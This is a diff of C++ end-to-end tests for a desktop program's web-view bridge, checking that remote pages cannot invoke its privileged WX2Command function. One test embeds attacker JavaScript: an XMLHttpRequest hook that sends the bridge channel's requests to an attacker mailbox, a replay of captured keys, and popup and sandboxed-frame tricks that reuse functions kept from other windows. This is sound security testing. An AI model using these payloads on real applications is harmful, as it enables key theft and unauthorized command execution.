@@ -48,11 +48,13 @@ protected:
     // Writes the project: a main web view on the start page, a secondary view "Tool" when
     // it has a start page, and any further blocks.
     void WriteProject(const std::string& start, const std::string& toolStart = {},
-                      const std::vector<std::string>& more = {})
+                      const std::vector<std::string>& more = {}, const std::vector<std::string>& web = {})
     {
         std::vector<std::string> lines{"[bridge]", "", "Object=MainDialog", "Width=600", "Height=400",
                                        "Position=Upper Left", "NormalState=Normal", "end", "Object=Web",
-                                       "Startpage=" + start, "Left=0", "Top=0", "Width=600", "Height=300", "end"};
+                                       "Startpage=" + start, "Left=0", "Top=0", "Width=600", "Height=300"};
+        lines.insert(lines.end(), web.begin(), web.end());
+        lines.push_back("end");
         if (!toolStart.empty())
             lines.insert(lines.end(), {"Object=Toolweb", "Name=Tool", "Parent=Main Dialog", "Startpage=" + toolStart,
                                        "end"});
@@ -325,6 +327,166 @@ TEST_F(PageBridgeE2ETest, AStoredScriptStartPageRunsOnlyForAProjectPage)
     ProgramRun run(InstallProgram(m_dir.path(), "homepage-local"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
     EXPECT_TRUE(SpinUntil([&] { return std::filesystem::exists(Marker("control")); }, 45000))
         << "a project page may still go to a script start page\n" << run.Stderr();
+}
+// A remote page reaches the realm of a window of its own origin before that window's page runs:
+// a popup's first, empty document, or a same-origin document whose markup is held back. Keeping
+// the bridge's functions from there and calling them once the view shows a project page, from
+// the popup, from the remote frame of the project page and from a sandboxed frame inside that,
+// starts nothing; the project page's own call starts its program.
+TEST_F(PageBridgeE2ETest, FunctionsKeptFromAnotherWindowsRealmStartNothingOnAProjectPage)
+{
+    LocalHttpServer ads;
+    const std::string attacker = m_server.Origin();
+    const std::string pwned = Js(Touch("pwned"));
+    m_server.SetMailbox("/captured", "");
+    // Whatever passes through a window's request functions that the attacker replaced first
+    // goes to the mailbox; a channel request of the program's is dropped on the way.
+    const std::string hook = "function hook(win) { var X = win.XMLHttpRequest.prototype, open = X.open, send = X.send;"
+                             "  X.open = function (m, u) { this.u = String(u); return open.apply(this, arguments); };"
+                             "  X.send = function (b) { if (/^wyv-external:/i.test(this.u)) {"
+                             "      var c = new XMLHttpRequest(); c.open('POST', " + Js(attacker + "/captured") + ", false);"
+                             "      c.send(String(b)); return; }"
+                             "    return send.apply(this, arguments); }; }";
+    // Every hexadecimal run captured is tried as a key of the channel as it once was.
+    const std::string replay = "var c = new XMLHttpRequest(); c.open('GET', " + Js(attacker + "/captured") + ", false); c.send();"
+                               "(c.responseText.match(/[0-9a-f]{16,}/gi) || []).forEach(function (k) {"
+                               "  try { var r = new XMLHttpRequest(); r.open('POST', 'wyv-external://WX2Command/', false);"
+                               "    r.send(k + '\\n' + " + pwned + "); } catch (e) {} });";
+    // The frame of the project page: while the mailbox names the attacker's page, it sends the
+    // view there; afterwards it tries what a remote frame can.
+    ads.AddPage("/ad.html", "<html><body><script>"
+                            "var x = new XMLHttpRequest(); x.open('GET', " + Js(attacker + "/phase") + ", false); x.send();"
+                            "if (x.responseText !== 'sent') {"
+                            "  var s = new XMLHttpRequest(); s.open('POST', " + Js(attacker + "/phase") + ", false); s.send('sent');"
+                            "  window.external.WX2Command(" + Js("Main Web, Navigate to Target, " + attacker) + " + x.responseText);"
+                            "} else {"
+                            "  try { window.external.WX2Command(" + pwned + "); } catch (e) {}"
+                            "  try { parent.external.WX2Command(" + pwned + "); } catch (e) {}"
+                            "  var f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
+                            "  f.srcdoc = " + Js("<script>" + replay + "try { window.external.WX2Command(" + pwned + "); } catch (e) {}"
+                                                 "try { top.external.WX2Command(" + pwned + "); } catch (e) {}"
+                                                 "new Image().src = " + Js(attacker + "/beacon/ad-done") + ";</script>") + ";"
+                            "  document.body.appendChild(f);"
+                            "}</script></body></html>");
+    // The attacker's page opens a popup on its own origin, hands it the functions of the popup's
+    // first document and its own, and sends the view on.
+    const std::string opener = hook + "var w = window.open('/p.html', 'p', 'width=200,height=200'); hook(w);"
+                               "try { w.fromOpener = [window.external.WX2Command, w.external.WX2Command]; } catch (e) {}";
+    m_server.AddPage("/r.html", "<html><body><script>" + opener + "setTimeout(function () {"
+                                "  window.external.WX2Command('Main Web, Navigate Local, portal.html'); }, 1000);"
+                                "</script></body></html>");
+    m_server.AddPage("/r2.html", "<html><body><script>" + opener + "setTimeout(function () {"
+                                 "  location.href = '/z.html'; }, 800);</script></body></html>");
+    m_server.AddHeldPage("/z.html", "<!DOCTYPE html><!--" + std::string(8192, ' ') + "-->",
+                         "<html><body>z<script>window.z = 1;</script></body></html>", 2500);
+    // The popup keeps every function it can reach while its opener is of its origin; once the
+    // opener shows the project page it calls them all.
+    m_server.AddPage("/p.html", "<html><body><script>" + hook +
+                                "var kept = (window.fromOpener || []).slice(), wentBack = false, tries = 0;"
+                                "try { kept.push(window.external.WX2Command); } catch (e) {}"
+                                "var t = setInterval(function () {"
+                                "  var path = null; try { path = opener.location.pathname; } catch (e) {}"
+                                "  if (path !== null) {"
+                                "    try { var f = opener.external.WX2Command; if (kept.indexOf(f) < 0) kept.push(f); } catch (e) {}"
+                                "    if (path === '/z.html' && !wentBack) { wentBack = true; hook(opener);"
+                                "      setTimeout(function () { opener.history.go(-2); }, 300); }"
+                                "    return;"
+                                "  }"
+                                "  kept.forEach(function (f) { try { f(" + pwned + "); } catch (e) {} });"
+                                "  try { opener.external.WX2Command(" + pwned + "); } catch (e) {}"
+                                "  if (++tries === 20) { clearInterval(t); new Image().src = '/beacon/popup-done'; }"
+                                "}, 50);</script></body></html>");
+    m_dir.write("portal.html", "<html><body>portal<script>window.external.WX2Command(" + Js(Touch("control")) + ");</script>"
+                               "<iframe src=\"" + ads.Url("/ad.html") + "\"></iframe></body></html>");
+    const struct {
+        const char* Why;
+        std::string Start;
+        // What the project page's frame first sends the view to; "sent" when it sends nothing.
+        std::string Phase;
+    } cases[]{
+        {"the popup's first document, then Navigate Local", Base() + "portal.html", "/r.html"},
+        {"a held-back document, then back through the history", Base() + "portal.html", "/r2.html"},
+        {"a remote start page opens the popup", m_server.Url("/r.html"), "sent"},
+    };
+    int run = 0;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.Why);
+        std::filesystem::remove(Marker("control"));
+        m_server.SetMailbox("/phase", c.Phase);
+        m_server.SetMailbox("/captured", "");
+        WriteProject(c.Start);
+        const int popupBefore = m_server.RequestCount("/beacon/popup-done");
+        const int adBefore = m_server.RequestCount("/beacon/ad-done");
+        ProgramRun program(InstallProgram(m_dir.path(), "kept" + std::to_string(run++)), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
+        ASSERT_TRUE(SpinUntil([&] {
+            return m_server.RequestCount("/beacon/popup-done") > popupBefore && m_server.RequestCount("/beacon/ad-done") > adBefore;
+        }, 45000)) << program.Stderr() << "\nrequests: " << Requests();
+        SpinFor(1000);
+        EXPECT_TRUE(std::filesystem::exists(Marker("control"))) << "the project page keeps its rights\n" << program.Stderr();
+        EXPECT_FALSE(std::filesystem::exists(Marker("pwned")));
+        std::filesystem::remove(Marker("pwned"));
+    }
+}
+
+// Pages of windows a page opened (NewWindow=Allow, a further main window) have the bridge: they
+// read the first main window's values and their commands change the first main window, also
+// from another origin.
+TEST_F(PageBridgeE2ETest, PagesOfAFurtherWindowReadAndChangeTheFirstMainWindow)
+{
+    LocalHttpServer other;
+    auto child = [&](const std::string& name, const std::string& state) {
+        return "<html><body><script>"
+               "var v; try { v = window.external.WX2GetValue('<_state_>'); } catch (e) { v = 'error ' + e; }"
+               "new Image().src = '" + m_server.Origin() + "/beacon/" + name + "-read-' + encodeURIComponent(v);"
+               "try { window.external.WX2Command('Main Dialog, Set State, " + state + "'); } catch (e) {}"
+               "</script></body></html>";
+    };
+    m_server.AddPage("/child.html", child("same", "Other"));
+    other.AddPage("/child2.html", child("other", "Normal"));
+    // The first main window's page follows its own state, which only the further windows change.
+    m_server.AddPage("/opener.html", "<html><body><script>"
+                                     "window.open('/child.html', 'kid', 'width=300,height=200');"
+                                     "var seen = 'Normal';"
+                                     "setInterval(function () {"
+                                     "  var state = window.external.WX2GetValue('<_state_>');"
+                                     "  if (state === seen) return; seen = state;"
+                                     "  new Image().src = '/beacon/first-' + state;"
+                                     "  if (state === 'Other') window.open(" + Js(other.Url("/child2.html")) + ", 'kid2');"
+                                     "}, 100);</script></body></html>");
+    WriteProject(m_server.Url("/opener.html"), {},
+                 {"Object=State", "Name=Other", "Object=MainDialog", "Bitmap=normal.bmp", "end", "endState"},
+                 {"NewWindow=Allow"});
+    ProgramRun run(InstallProgram(m_dir.path(), "further"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
+    EXPECT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/first-Normal") > 0; }, 45000))
+        << run.Stderr() << "\nrequests: " << Requests();
+    EXPECT_EQ(m_server.RequestCount("/beacon/same-read-Normal"), 1) << Requests();
+    EXPECT_EQ(m_server.RequestCount("/beacon/first-Other"), 1) << Requests();
+    EXPECT_EQ(m_server.RequestCount("/beacon/other-read-Other"), 1) << Requests();
+}
+
+// A project page's own commands run while its call waits for them, and the call returns:
+// a script of the project's in the page itself, a state, printing, the zoom, and at last the end.
+TEST_F(PageBridgeE2ETest, AProjectPagesOwnCommandsReturnAndTheProgramStaysResponsive)
+{
+    // The beacon's answer is no page for this origin, so its error is of no interest.
+    const std::string beacon = "function beacon(t) { try { var x = new XMLHttpRequest(); x.open('GET', " + Js(m_server.Origin())
+                               + " + '/beacon/' + t, false); x.send(); } catch (e) {} }";
+    m_dir.write("own.html", "<html><body><script>" + beacon + "var done = [];"
+                            "function run(c) {"
+                            "  try { window.external.WX2Command(c); done.push('ok'); } catch (e) { done.push('error'); } }"
+                            "run('Main Web, Exec JavaScript, void (document.title = \"ran\")'); run('Main Dialog, Set State, Normal');"
+                            // The script the page was given runs once this one has returned.
+                            "setTimeout(function () { beacon('title-' + document.title); run('Main Web, Print'); run('Main Web, Zoom, 3');"
+                            "  beacon('returned-' + done.join('-') + '-' + window.external.WX2GetValue('<_state_>'));"
+                            "  window.external.WX2Command('Main Dialog, Exit'); }, 300);"
+                            "</script></body></html>");
+    WriteProject(Base() + "own.html");
+    ProgramRun run(InstallProgram(m_dir.path(), "own"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
+    EXPECT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/returned-ok-ok-ok-ok-Normal") > 0; }, 45000))
+        << run.Stderr() << "\nrequests: " << Requests();
+    EXPECT_TRUE(run.WaitExit(20000)) << "the page's Exit ends the program\n" << run.Stderr();
+    EXPECT_EQ(run.ExitCode(), 0);
+    EXPECT_EQ(m_server.RequestCount("/beacon/title-ran"), 1) << Requests();
 }
 
 }
